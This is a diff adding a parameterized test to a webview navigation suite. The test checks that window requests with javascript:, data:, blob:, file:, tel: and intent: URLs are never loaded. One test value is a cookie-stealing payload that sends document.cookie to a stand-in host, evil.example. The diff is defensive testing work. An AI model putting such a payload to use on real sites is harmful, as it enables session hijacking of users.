@@ -204,6 +204,26 @@ describe('navigation requests', () => {
     expect(callbacks.shouldOverrideUrlLoading).toHaveBeenLastCalledWith({ request: { url: OTHER } });
     expect(host().props.newSource.uri).toBe(OTHER);
   });
+
+  // The policy allows the engine's own schemes in the page; as a window they would replace the
+  // panel (or, for javascript:, run in it). The policy still sees each one, for its hand-off.
+  it.each([
+    'javascript:fetch("https://evil.example/?c="+document.cookie)',
+    'JavaScript:alert(1)',
+    'data:text/html,<h1>Panel login</h1>',
+    'blob:https://panel.example/6b1f',
+    'file:///data/data/ir.school.studentpanel/files/x.html',
+    'tel:+982100000000',
+    'intent://scan/#Intent;scheme=zxing;end',
+  ])('never loads a window request for %s, whatever the policy answers', (url) => {
+    const { fire, callbacks, host } = renderPanel();
+    callbacks.shouldOverrideUrlLoading.mockReturnValue('allow');
+    const before = renders.count;
+    fire.openWindow(url);
+    expect(callbacks.shouldOverrideUrlLoading).toHaveBeenCalledWith({ request: { url } });
+    expect(host().props.newSource.uri).toBe(START);
+    expect(renders.count).toBe(before);
+  });
 });
 
 describe('controller', () => {
